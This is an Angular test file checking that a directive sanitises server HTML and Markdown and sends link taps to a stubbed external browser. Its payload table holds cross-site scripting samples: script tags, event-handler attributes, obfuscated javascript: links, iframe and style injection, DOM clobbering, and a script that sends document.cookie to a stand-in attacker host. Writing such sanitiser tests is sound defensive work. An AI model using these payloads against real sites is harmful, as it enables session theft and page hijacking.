/*
 * Runs the directive inside a small host component and checks both what reaches the DOM and what
 * happens to taps. The host puts three texts in a tappable row, one of them through the Markdown
 * pipe, and keeps one link outside the directive. Each test sets the texts through show, which
 * waits for the render before handing back the elements. The external browser is replaced by a
 * stub that records addresses in opened, and console warnings are captured in warn; both start
 * afresh for each test.
 */
import { ChangeDetectionStrategy, Component, signal } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { DomSanitizer } from '@angular/platform-browser';
import { SERVER_TEXT_LIMIT } from '../../misc/server-html';
import { MarkdownToHtmlPipe } from '../../pipes/markdown-to-html.pipe';
import { ExternalBrowserService } from '../../providers/external-browser.service';
import { ServerHtmlDirective } from './server-html.directive';

/**
 * The section counts clicks that bubble up to it, which is how a test sees whether the directive
 * stopped a tap.
 */
@Component({
  imports: [ServerHtmlDirective, MarkdownToHtmlPipe],
  changeDetection: ChangeDetectionStrategy.OnPush,
  template: `
    <section (click)="rowTaps.set(rowTaps() + 1)">
      <div class="body" [zinServerHtml]="html()"></div>
      <div class="other" [zinServerHtml]="other()"></div>
      <div class="markdown" [zinServerHtml]="markdown() | MarkdownToHtml"></div>
    </section>
    <a class="outside" href="https://app.se/">outside</a>
  `,
})
class HostComponent {
  readonly html = signal<string | null>(null);
  /**
   * Has a text from the start, so a test can check that trouble in one text leaves its neighbour
   * alone.
   */
  readonly other = signal<string | null>('<p>Den <b>andra</b> texten</p>');
  readonly markdown = signal<string | null>(null);
  /** Taps that reached the tappable row around the texts. */
  readonly rowTaps = signal(0);
}

/** Everything in the HTML that could run: script-like elements, handler attributes, script addresses. */
function activeContent(root: Element): string[] {
  // Collects a readable entry per finding, such as 'img[onerror]', so a failed comparison with an
  // empty list names what was left.
  const found: string[] = [];
  for (const element of Array.from(root.querySelectorAll('*'))) {
    const tag = element.tagName.toLowerCase();
    // Form and input count as active too, which makes the clobbering form payload fail unless both
    // are gone.
    if (['script', 'iframe', 'object', 'embed', 'style', 'base', 'meta', 'link', 'form', 'input'].includes(tag)) {
      found.push(tag);
    }
    for (const attribute of Array.from(element.attributes)) {
      // Whitespace and control characters are dropped and case is ignored, since browsers accept a
      // scheme broken up by tabs or line breaks. 'Java\tScript:x' is thus checked as
      // 'javascript:x'.
      const value = attribute.value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase();
      // Angular's sanitiser marks an address it rejects with the prefix 'unsafe:', so a link left
      // in that state is reported as well.
      if (attribute.name.startsWith('on') || /^(javascript|vbscript|data|unsafe):/.test(value)) {
        found.push(`${tag}[${attribute.name}]`);
      }
    }
  }
  return found;
}

describe('ServerHtmlDirective', () => {
  let opened: (string | null)[];
  let warn: ReturnType<typeof vi.spyOn>;

  async function show(texts: { html?: string | null; other?: string | null; markdown?: string | null }) {
    const fixture = TestBed.createComponent(HostComponent);
    const host = fixture.componentInstance;
    // Undefined means the host's own starting text stays, while null is passed on as a real value.
    // Leaving out other therefore keeps 'Den andra texten', and other: null empties it.
    if (texts.html !== undefined) host.html.set(texts.html);
    if (texts.other !== undefined) host.other.set(texts.other);
    if (texts.markdown !== undefined) host.markdown.set(texts.markdown);
    await fixture.whenStable();
    const root = fixture.nativeElement as HTMLElement;
    return { fixture, root, body: root.querySelector('.body')!, other: root.querySelector('.other')!, markdown: root.querySelector('.markdown')! };
  }

  // Returns what dispatchEvent returns: false when a listener prevented the default action, true
  // otherwise. The event must be cancelable for that, and must bubble to reach the directive's
  // host and the row.
  const tap = (target: Element) => target.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));

  beforeEach(() => {
    opened = [];
    // Keeps the expected warnings out of the test output and lets tests count them.
    warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    TestBed.configureTestingModule({
      providers: [
        {
          provide: ExternalBrowserService,
          useValue: {
            // Accepts web, mail and telephone addresses only, so a javascript: link is refused by
            // the same question the directive asks.
            allowsLink: (address: string) => /^(https?|mailto|tel):/.test(address),
            // Records the address instead of opening anything; a tap's whole effect can be read
            // from opened.
            openLink: async (address: string | null) => void opened.push(address),
          },
        },
      ],
    });
  });

  // Puts back console.warn and any spy a test set on the sanitiser, so no replacement reaches the
  // next test.
  afterEach(() => vi.restoreAllMocks());

  it('shows the markup sanitised, with a refused link as plain text and a picture without a text described as decoration', async () => {
    const { body } = await show({ html: '<p>Ring <a href="tel:021123">021-123</a> eller <a href="javascript:steal()">klicka</a>.</p><img src="x" onerror="steal()"><script>steal()</script>' });
    expect(body.querySelectorAll('a').length).toBe(1);
    expect(body.querySelector('a')!.getAttribute('href')).toBe('tel:021123');
    // The refused link's word 'klicka' stays in the sentence although its anchor is gone, and the
    // script's source does not turn up as text.
    expect(body.textContent).toBe('Ring 021-123 eller klicka.');
    expect(body.querySelector('img')!.getAttribute('alt')).toBe('');
    expect(activeContent(body)).toEqual([]);
  });

  it('hands every tap on a link or a map area to the opener, and the tap goes no further', async () => {
    const { fixture, root, body } = await show({
      html: '<p><a href="mailto:a@x.se"><b>Mejla</b></a> <a href=" https://x.se/ " target="_blank">Webb</a> text</p><map name="m"><area href="https://x.se/yta" alt="Yta"></map>',
    });
    // The first target is the b inside the mail link, so the directive has to find the link from a
    // nested element. The last is the paragraph, which lies in no link.
    const taps = [body.querySelector('b')!, body.querySelector('a[target]')!, body.querySelector('area')!, body.querySelector('p')!];
    const defaults = taps.map(tap);
    // The web link was written with spaces around its address but arrives trimmed. The directive
    // passes on the href attribute as it stands, so the trimming has already happened when the
    // link is in the element.
    expect(opened).toEqual(['mailto:a@x.se', 'https://x.se/', 'https://x.se/yta']);
    // Three prevented defaults for the links and an untouched one for the paragraph, in the order
    // of taps.
    expect(defaults).toEqual([false, false, false, true]);
    // Only the tap on plain text reaches the row around the text.
    expect(fixture.componentInstance.rowTaps()).toBe(1);
    // This link lies outside every element with the directive, so the recorded addresses stay at
    // three.
    tap(root.querySelector('.outside')!);
    expect(opened).toHaveLength(3);
  });

  it('shows nothing for no text, and follows a new text', async () => {
    const { fixture, body } = await show({ html: null });
    expect(body.innerHTML).toBe('');
    fixture.componentInstance.html.set('<p>Ny</p>');
    await fixture.whenStable();
    expect(body.innerHTML).toBe('<p>Ny</p>');
  });

  it('sanitises each text once', async () => {
    // The spy must be in place before show creates the host, or the first render's call would be
    // missed. The directive injects this same instance.
    const sanitize = vi.spyOn(TestBed.inject(DomSanitizer), 'sanitize');
    const { body } = await show({ html: '<p><a href="https://x.se/">Webb</a></p>', other: null });
    // The second argument of each call is the text. A single entry shows that the result is not
    // sanitised again on its way into the element, and that the emptied text causes no call.
    expect(sanitize.mock.calls.map((call) => call[1])).toEqual(['<p><a href="https://x.se/">Webb</a></p>']);
    // The exact comparison also pins the rel attribute that the link gains on the way.
    expect(body.innerHTML).toBe('<p><a href="https://x.se/" rel="noopener noreferrer">Webb</a></p>');
  });

  it('shows a text the sanitiser refuses as its plain text with one console line, and the other texts as HTML', async () => {
    // A browser's sanitiser refuses this text ("element is clobbered"); the test's document does not clobber.
    const refused = '<p>Före formuläret</p><form><input name="nextSibling"></form><p>Efter <b>formuläret</b></p>';
    const sanitizer = TestBed.inject(DomSanitizer);
    // The real method is kept, bound to its object, before the spy replaces it. Calling
    // sanitizer.sanitize inside the replacement would call the replacement itself without end.
    const sanitize = sanitizer.sanitize.bind(sanitizer);
    vi.spyOn(sanitizer, 'sanitize').mockImplementation((context, value) => {
      // Only this text fails; the neighbouring text goes through the real sanitiser, which the
      // last expectation relies on.
      if (value === refused) {
        throw new Error('Failed to sanitize html because the element is clobbered: <input name="nextSibling">');
      }
      return sanitize(context, value);
    });
    const { body, other } = await show({ html: refused });
    // Two lines of words give one br, because the directive puts a break before each line except
    // the first. The bold markup is lost, and the form leaves no line of its own.
    expect(body.innerHTML).toBe('Före formuläret<br>Efter formuläret');
    expect(warn).toHaveBeenCalledTimes(1);
    expect(String(warn.mock.calls[0][0])).toContain('ren text');
    expect(other.innerHTML).toBe('<p>Den <b>andra</b> texten</p>');
  });

  it('cuts a very long text, with one console line', async () => {
    // The cut keeps SERVER_TEXT_LIMIT characters: the x's fill all but three, and '<b>' takes
    // exactly those three. The words after the tag fall away, and the opened b element is left
    // empty.
    const { body } = await show({ html: 'x'.repeat(SERVER_TEXT_LIMIT - 3) + '<b>efter gränsen</b>' });
    expect(body.textContent).toBe('x'.repeat(SERVER_TEXT_LIMIT - 3));
    expect(warn).toHaveBeenCalledTimes(1);
    expect(String(warn.mock.calls[0][0])).toContain('kortas');
  });

  // Markdown lets raw HTML through: its output goes through the same door as any server text.
  const payloads: ReadonlyArray<[string, string, string]> = [
    ['a script element', 'Hej <script>alert(1)</script> då', 'Hej'],
    ['a script over several lines', '<script>\nfetch("https://ond.example/" + document.cookie)\n</script>\n\nText', 'Text'],
    ['an event handler on an image', 'Bild <img src="x" onerror="alert(1)">', 'Bild'],
    ['an event handler on a block', '<div onmouseover="alert(1)">Håll över</div>', 'Håll över'],
    ['a javascript: link in Markdown', '[Klicka](javascript:alert(1))', 'Klicka'],
    ['a javascript: link with mixed case and an entity', '<a href="JaVa&#x53;cript:alert(1)">Klicka</a>', 'Klicka'],
    ['a javascript: link in a reference', '[Klicka][1]\n\n[1]: javascript:alert(1)', 'Klicka'],
    ['an iframe', '<iframe src="https://ond.example"></iframe>Efter', 'Efter'],
    ['a style element', '<style>body{display:none}</style>Efter', 'Efter'],
    ['an svg with a handler', '<svg onload="alert(1)"><circle r="1"/></svg>Efter', 'Efter'],
    ['a clobbering form', '<form><input name="nextSibling"></form>Efter', 'Efter'],
  ];
  // Every payload makes its own test, so a failure names the kind of content that came through.
  for (const [name, text, kept] of payloads) {
    it(`leaves no active content from ${name}, as HTML and as Markdown, and keeps the text`, async () => {
      // The same text goes in directly and through the Markdown pipe. Markdown link syntax is
      // plain words in the first case and becomes a link only in the second.
      const { body, markdown } = await show({ html: text, markdown: text });
      for (const shown of [body, markdown]) {
        expect(activeContent(shown)).toEqual([]);
        // Checked as contained, not equal, because the direct text may still show Markdown
        // characters around the kept word.
        expect(shown.textContent).toContain(kept);
      }
    });
  }
});
